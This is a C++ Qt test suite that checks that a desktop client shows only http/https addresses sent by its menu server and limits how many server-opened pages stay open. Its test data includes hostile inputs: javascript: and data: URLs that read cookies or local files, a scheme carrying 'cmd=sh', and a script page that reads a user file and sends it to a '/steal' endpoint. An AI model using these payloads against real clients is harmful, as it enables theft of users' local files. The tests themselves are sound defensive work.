#include "base/StyleManager.h"
#include "base/UiHelpers.h"
#include "connection/MenuRig.h"
#include "files/BrowserWidget.h"
#include "files/web/WebContext.h"
#include "peer/PeerHttpServer.h"
#include "shell/MainWindow.h"
#include "shell/TaskManager.h"
#include "support/HostileMarkup.h"
#include "support/LogCapture.h"
#include "support/ModalAnswerer.h"
#include "support/TestMain.h"
#include "support/UrlCatcher.h"

#include <QDesktopServices>
#include <QDir>
#include <QFile>
#include <QLabel>
#include <QMessageBox>
#include <QPointer>
#include <QPushButton>

#include <memory>

using vupeer::PeerHttpServer;
using vutest::HostileMarkup;
using vutest::LogCapture;
using vutest::ModalAnswerer;

// Built twice: with the web pages' library (VU_WITH_WEB_PAGES), where pages show on the web
// engine, and without it, where each page says that web pages cannot be shown. What the
// server may open inside the client is the same either way.
#ifdef VU_WITH_WEB_PAGES
constexpr bool WithWebPages = true;
#else
constexpr bool WithWebPages = false;
#endif

namespace {

// Schemes that a server might name, each caught here if it ever reaches the desktop.
const QStringList CaughtSchemes { QStringLiteral("file"),        QStringLiteral("data"),       QStringLiteral("qrc"),
                                  QStringLiteral("ftp"),         QStringLiteral("javascript"), QStringLiteral("about"),
                                  QStringLiteral("x-vu-launch"), QStringLiteral("view-source") };

const QString RefusedText = QStringLiteral("The server asked to show an address that cannot be shown inside the "
                                           "client: only web addresses (http and https) are shown there.");

} // namespace

// The menu server's launch addresses for pages inside the client, against the scripted
// menu server and a main window on its session.
class TestWebLaunch : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase()
    {
        StyleManager::init();
        m_web.serveWebPages();
        QVERIFY(m_web.listen());
    }
    void init()
    {
        m_rig = std::make_unique<MenuRig>();
        SettingsManager::instance()->setMainConnection(nullptr);
        m_window = std::make_unique<MainWindow>(&m_rig->connection, nullptr);
        QVERIFY(m_rig->logIn());
        // Set after the window's own connection, so that it runs once each message is handled.
        connect(&m_rig->server, &PeerMenuServer::payloadReady, this, [this](const QByteArray& payload) {
            Menu::Envelope envelope;
            if (envelope.ParseFromArray(payload.constData(), payload.size()) && envelope.has_launchurl())
                ++m_handled;
        });
        m_handled = 0;
        m_desktop.urls.clear();
        for (const QString& scheme : CaughtSchemes)
            QDesktopServices::setUrlHandler(scheme, &m_desktop, "open");
    }
    void cleanup()
    {
        for (const QString& scheme : CaughtSchemes)
            QDesktopServices::unsetUrlHandler(scheme);
        m_window.reset();
        m_rig.reset();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }

    void onlyWebAddressesShowInside_data();
    void onlyWebAddressesShowInside();
#ifdef VU_WITH_WEB_PAGES
    void aDownloadedPageIsNeitherOpenedNorShown();
    void eachServerPageHasABudgetForAllItOpens();
    void aServerPageCountsWhileThePagesItOpenedAreOpen();
#else
    void pagesFromTheServerAreBounded();
#endif

private:
    // Sends a launch address for a page inside the client, as the menu server does.
    void launch(const QString& address)
    {
        Menu::Envelope envelope;
        envelope.mutable_launchurl()->set_url(address.toLatin1().toStdString());
        envelope.mutable_launchurl()->set_menupath("RPT/VIEW.opt");
        m_rig->server.sendEnvelope(envelope);
    }
    QList<BrowserWidget*> pages() const
    {
        return m_window->taskManager()->findChildren<BrowserWidget*>();
    }

    PeerHttpServer m_web;
    std::unique_ptr<MenuRig> m_rig;
    std::unique_ptr<MainWindow> m_window;
    vutest::UrlCatcher m_desktop;
    // Launch messages the window has handled.
    int m_handled = 0;
};

void TestWebLaunch::onlyWebAddressesShowInside_data()
{
    QTest::addColumn<QString>("address");
    QTest::addColumn<bool>("shown");
    // "%bait" stands for a file of the test's own, "%web" for the scripted web server.
    QTest::newRow("a local file") << "file://%bait" << false;
    QTest::newRow("the server's bytes as a page") << "data:text/html,<script>fetch('file://%bait')</script>" << false;
    QTest::newRow("the client's resources") << "qrc:/styles/light.qss" << false;
    QTest::newRow("a script") << "javascript:alert(document.cookie)" << false;
    QTest::newRow("an engine page") << "about:blank" << false;
    QTest::newRow("a file server") << "ftp://127.0.0.1/reports/term.pdf" << false;
    QTest::newRow("a local program's scheme") << "x-vu-launch:run?cmd=sh" << false;
    QTest::newRow("a web page's source") << "view-source:%web/page" << false;
    QTest::newRow("a web scheme without a host") << "http:%bait" << false;
    QTest::newRow("http") << "%web/page" << true;
    QTest::newRow("http in upper case") << "HTTP://127.0.0.1:%port/page" << true;
    QTest::newRow("https") << "https://127.0.0.1:9/portal" << true;
}

void TestWebLaunch::onlyWebAddressesShowInside()
{
    QFETCH(QString, address);
    QFETCH(bool, shown);
    HostileMarkup bait;
    QVERIFY(bait.isReady());
    address.replace(QStringLiteral("%bait"), bait.baitPath())
        .replace(QStringLiteral("%web"), m_web.url("").toString())
        .replace(QStringLiteral("%port"), QString::number(m_web.port()));
    const int requestsBefore = m_web.requests().size();

    LogCapture log;
    int handledWhenBoxOpened = -1;
    QString boxTitle;
    QString boxText;
    QString boxInformative;
    ModalAnswerer box([&](QWidget* modal) {
        handledWhenBoxOpened = m_handled;
        if (auto* messageBox = qobject_cast<QMessageBox*>(modal)) {
            boxTitle = messageBox->windowTitle();
            boxText = messageBox->text();
            boxInformative = messageBox->informativeText();
        }
        ModalAnswerer::pressButton(modal, QStringLiteral("OK"));
    });
    launch(address);
    QTRY_COMPARE(log.countContaining(QStringLiteral("\"launchurl\"")), 1);

    if (!shown) {
        QTRY_VERIFY(box.answered());
        // Not inside the message's handling: the box opens from the event loop afterwards.
        QCOMPARE(handledWhenBoxOpened, 1);
        QCOMPARE(boxTitle, QStringLiteral("Address not shown"));
        QCOMPARE(boxText, RefusedText);
        QCOMPARE(vutest::shownText(boxInformative), address);
        QVERIFY(log.contains(QtWarningMsg,
                             QStringLiteral("MainConnection::mh_launchurl() - refused to show an address that is "
                                            "not a web page's inside the client: \"%1\"")
                                 .arg(address)));
        QVERIFY(pages().isEmpty());
        QCOMPARE(log.countContaining(QStringLiteral("Setting URL:")), 0);
        QCOMPARE(m_web.requests().size(), requestsBefore);
        QVERIFY(m_desktop.urls.isEmpty());
        QVERIFY(!bait.baitOpened());
        return;
    }

    QTRY_COMPARE(pages().size(), 1);
    QPointer<BrowserWidget> page = pages().first();
    QCOMPARE(page->acronym(), makeButtonAcro(QStringLiteral("RPT/VIEW.opt")));
    QCOMPARE(log.countContaining(QtInfoMsg, QStringLiteral("Setting URL:")), 1);
    QCOMPARE(log.countContaining(QStringLiteral("refused")), 0);
    const QString engineMissing = page->findChild<QLabel*>(QStringLiteral("engineMissingText"))
        ? page->findChild<QLabel*>(QStringLiteral("engineMissingText"))->text()
        : QString();
    if (WithWebPages) {
        QVERIFY2(engineMissing.isEmpty(), qPrintable(engineMissing));
        QCOMPARE(page->metaObject()->className(), "WebBrowserWidget");
        if (address.contains(QString::number(m_web.port())))
            QTRY_COMPARE_WITH_TIMEOUT(page->title(), QStringLiteral("Peer Web Page"), 30000);
    } else {
        QVERIFY(engineMissing.startsWith(
            QStringLiteral("The part of the client that shows web pages could not be loaded:")));
        QCOMPARE(page->findChild<QLabel*>(QStringLiteral("engineMissingAddress"))->text(),
                 QStringLiteral("The page asked for: %1").arg(QUrl(address, QUrl::TolerantMode).toDisplayString()));
        QCOMPARE(page->title(), QStringLiteral("Web Browser"));
    }
    QVERIFY(!box.answered());
    QVERIFY(m_desktop.urls.isEmpty());
    QVERIFY(!bait.baitOpened());
    page->findChild<QPushButton*>(QStringLiteral("closeButton"))->click();
    QTRY_VERIFY(!page);
}

#ifdef VU_WITH_WEB_PAGES
void TestWebLaunch::aDownloadedPageIsNeitherOpenedNorShown()
{
    // Two messages: a page that downloads a page by script, with no click, and then the
    // saved page's own address. Opened, the saved page would read a file of the user's and
    // send it to the server.
    HostileMarkup bait;
    QVERIFY(bait.isReady());
    const QByteArray port = QByteArray::number(m_web.port());
    PeerHttpServer::Response report
        = PeerHttpServer::Response::ok("<!DOCTYPE html><html><head><title>Term report</title><script>"
                                       "var x = new XMLHttpRequest(); x.open('GET', 'file://"
                                       + QFile::encodeName(bait.baitPath())
                                       + "', false); x.send();"
                                         "location.href = 'http://127.0.0.1:"
                                       + port
                                       + "/steal?' + encodeURIComponent(x.responseText);"
                                         "</script></head><body>Term report</body></html>");
    report.headers.append(qMakePair(QByteArray("Content-Type"), QByteArray("text/html")));
    report.headers.append(
        qMakePair(QByteArray("Content-Disposition"), QByteArray("attachment; filename=\"report.html\"")));
    m_web.setResponse(QStringLiteral("/report.html"), report);
    PeerHttpServer::Response portal
        = PeerHttpServer::Response::ok("<!DOCTYPE html><html><head><title>Reports</title><script>"
                                       "window.onload = function() { location.href = '/report.html'; };"
                                       "</script></head><body>Your report follows.</body></html>");
    portal.headers.append(qMakePair(QByteArray("Content-Type"), QByteArray("text/html")));
    m_web.setResponse(QStringLiteral("/portal"), portal);
    const QString saved = BrowserWidget::reportsFolder() + QStringLiteral("/report.html");
    QFile::remove(saved);

    LogCapture log;
    ModalAnswerer savedBox(QStringLiteral("OK"), 60000);
    launch(m_web.url("/portal").toString());
    QTRY_VERIFY_WITH_TIMEOUT(savedBox.answered(), 60000);
    QCOMPARE(savedBox.seenTitle(), QStringLiteral("Download saved"));
    QVERIFY2(savedBox.seenText().contains(QDir::toNativeSeparators(BrowserWidget::reportsFolder())),
             qPrintable(savedBox.seenText()));
    QVERIFY(QFile::exists(saved));
    // The page has done its work: it closes, as after any download.
    QTRY_VERIFY(pages().isEmpty());

    ModalAnswerer refusedBox(QStringLiteral("OK"));
    launch(QUrl::fromLocalFile(saved).toString());
    QTRY_VERIFY(refusedBox.answered());
    QCOMPARE(refusedBox.seenTitle(), QStringLiteral("Address not shown"));
    QVERIFY(pages().isEmpty());
    QCOMPARE(log.countContaining(QStringLiteral("Setting URL:")), 1);
    QVERIFY(m_desktop.urls.isEmpty());
    QVERIFY(!bait.baitOpened());
    for (const PeerHttpServer::Request& request : m_web.requests())
        QVERIFY2(request.decodedPath() != QLatin1String("/steal"), request.target.constData());
}

void TestWebLaunch::eachServerPageHasABudgetForAllItOpens()
{
    // Each launch opens a page that opens a relay and hands its own report to the desktop;
    // once it has closed, the relay opens a page every 100 ms, each with a report. Two
    // reports, and three pages (the relay among them), for each launch.
    PeerHttpServer web;
    web.serveOpeningPages(100, 0);
    QVERIFY(web.listen());
    const QSharedPointer<WebContext> context = m_window->webContext();
    QVERIFY(context);
    FamilyLimits limits;
    limits.pages = 3;
    limits.reports = 2;
    context->setFamilyLimits(limits);
    QDir(BrowserWidget::reportsFolder()).removeRecursively();
    const QString refusedPage = QStringLiteral("PageFamily::admitPage() - refused a page");
    const QString refusedReport
        = QStringLiteral("the page and the pages opened from it have handed 2 files to the desktop");

    LogCapture log;
    for (int launches = 1; launches <= 2; ++launches) {
        log.clear();
        ModalAnswerer told(QStringLiteral("OK"), 60000);
        launch(web.url("/opener").toString());
        QTRY_VERIFY_WITH_TIMEOUT((log.countContaining(QtWarningMsg, refusedPage) >= 3
                                  && log.countContaining(QtWarningMsg, refusedReport) >= 1)
                                     || m_desktop.urls.size() > 2 * launches,
                                 60000);
        // The first launch's pages that are still open have spent its budget, not the second's.
        QCOMPARE(m_desktop.urls.size(), 2 * launches);
        QTRY_VERIFY(told.answered());
        QCOMPARE(told.seenTitle(), QStringLiteral("Web page limit reached"));
        QCOMPARE(ModalAnswerer::countShown(QStringLiteral("Web page limit reached")), 0);
        // The user closes the relay, whose refusals would be taken for the next launch's.
        QPointer<BrowserWidget> relay;
        for (BrowserWidget* page : pages()) {
            if (page->title() == QLatin1String("Relay"))
                relay = page;
        }
        QVERIFY(relay);
        relay->findChild<QPushButton*>(QStringLiteral("closeButton"))->click();
        QTRY_VERIFY(!relay);
    }
    const QString folder = BrowserWidget::reportsFolder();
    QCOMPARE(m_desktop.urls.mid(0, 2),
             (QList<QUrl> { QUrl::fromLocalFile(folder + QStringLiteral("/report0.pdf")),
                            QUrl::fromLocalFile(folder + QStringLiteral("/report1.pdf")) }));
}

void TestWebLaunch::aServerPageCountsWhileThePagesItOpenedAreOpen()
{
    // The first page hands its report on and closes; the relay it opened stays, and with it
    // the first page's place among the pages the server may have open, since what the relay
    // starts is the first page's to bound.
    PeerHttpServer web;
    web.serveOpeningPages(3600000, 0);
    QVERIFY(web.listen());
    QDir(BrowserWidget::reportsFolder()).removeRecursively();
    const int bound = MainWindow::MaxServerWebPages;
    const QString refused = QStringLiteral("MainWindow::showWebPage() - refused a web page from the server: %1 "
                                           "such pages, or pages they opened, are open")
                                .arg(bound);
    launch(web.url("/opener").toString());
    QTRY_VERIFY_WITH_TIMEOUT(
        m_desktop.urls.size() == 1 && pages().size() == 1 && pages().first()->title() == QLatin1String("Relay"), 60000);
    const QPointer<BrowserWidget> relay = pages().first();

    LogCapture log;
    for (int i = 1; i < bound; ++i)
        launch(m_web.url("/page").toString() + QStringLiteral("?n=%1").arg(i));
    QTRY_COMPARE(m_handled, bound);
    QCOMPARE(pages().size(), bound);
    QCOMPARE(log.countContaining(QtWarningMsg, refused), 0);
    ModalAnswerer told(QStringLiteral("OK"));
    launch(m_web.url("/page").toString() + QStringLiteral("?over"));
    QTRY_VERIFY(told.answered());
    QCOMPARE(told.seenTitle(), QStringLiteral("Too many web pages"));
    QCOMPARE(log.countContaining(QtWarningMsg, refused), 1);
    QCOMPARE(pages().size(), bound);

    // With the relay gone its family has gone too, and one more page may open.
    relay->findChild<QPushButton*>(QStringLiteral("closeButton"))->click();
    QTRY_VERIFY(!relay);
    launch(m_web.url("/page").toString() + QStringLiteral("?again"));
    QTRY_COMPARE(m_handled, bound + 2);
    QTRY_COMPARE(pages().size(), bound);
    QCOMPARE(log.countContaining(QtWarningMsg, refused), 1);
}
#else
void TestWebLaunch::pagesFromTheServerAreBounded()
{
    const int bound = MainWindow::MaxServerWebPages;
    const QString refused
        = QStringLiteral("MainWindow::showWebPage() - refused a web page from the server: %1 such pages, or pages "
                         "they opened, are open")
              .arg(bound);
    LogCapture log;
    int handledWhenBoxOpened = -1;
    int handledWhenBoxClosed = -1;
    QString boxTitle;
    QString boxText;
    // A box that followed the first would open as soon as the first closes.
    std::unique_ptr<ModalAnswerer> next;
    // Five addresses past the bound, all sent at once: one box says so.
    const int sent = bound + 5;
    ModalAnswerer box([&](QWidget* modal) {
        handledWhenBoxOpened = m_handled;
        boxTitle = modal->windowTitle();
        if (auto* messageBox = qobject_cast<QMessageBox*>(modal))
            boxText = messageBox->text();
        // The rest of the addresses arrive while the box is open.
        static_cast<void>(QTest::qWaitFor([&] { return m_handled == sent; }, 10000));
        handledWhenBoxClosed = m_handled;
        next = std::make_unique<ModalAnswerer>(QStringLiteral("OK"));
        ModalAnswerer::pressButton(modal, QStringLiteral("OK"));
    });
    for (int i = 0; i < sent; ++i)
        launch(m_web.url("/page").toString() + QStringLiteral("?n=%1").arg(i));
    QTRY_VERIFY(box.answered());
    QTRY_COMPARE(m_handled, sent);
    // After the refused message had been handled, not inside it.
    QVERIFY2(handledWhenBoxOpened > bound, qPrintable(QString::number(handledWhenBoxOpened)));
    QCOMPARE(handledWhenBoxClosed, sent);
    QVERIFY(next);
    QVERIFY2(!next->answered(), qPrintable(next->seenTitle()));
    next.reset();
    QCOMPARE(pages().size(), bound);
    QCOMPARE(log.countContaining(QtWarningMsg, refused), 5);
    QCOMPARE(boxTitle, QStringLiteral("Too many web pages"));
    QCOMPARE(boxText,
             QStringLiteral("The server asked to open another web page, but %1 of its web pages, or pages "
                            "they opened, are open already. Close some of them, then try again.")
                 .arg(bound));

    // Once a page has gone, one more may open, and the one after it is refused and told again.
    QPointer<BrowserWidget> closed = pages().first();
    closed->findChild<QPushButton*>(QStringLiteral("closeButton"))->click();
    QTRY_VERIFY(!closed);
    ModalAnswerer again(QStringLiteral("OK"));
    launch(m_web.url("/page").toString() + QStringLiteral("?again"));
    launch(m_web.url("/page").toString() + QStringLiteral("?over"));
    QTRY_VERIFY(again.answered());
    QCOMPARE(again.seenTitle(), QStringLiteral("Too many web pages"));
    QCOMPARE(pages().size(), bound);
    QCOMPARE(log.countContaining(QtWarningMsg, refused), 6);
    QVERIFY(m_desktop.urls.isEmpty());
}
#endif

VU_TEST_MAIN(TestWebLaunch)
#include "tst_weblaunch.moc"
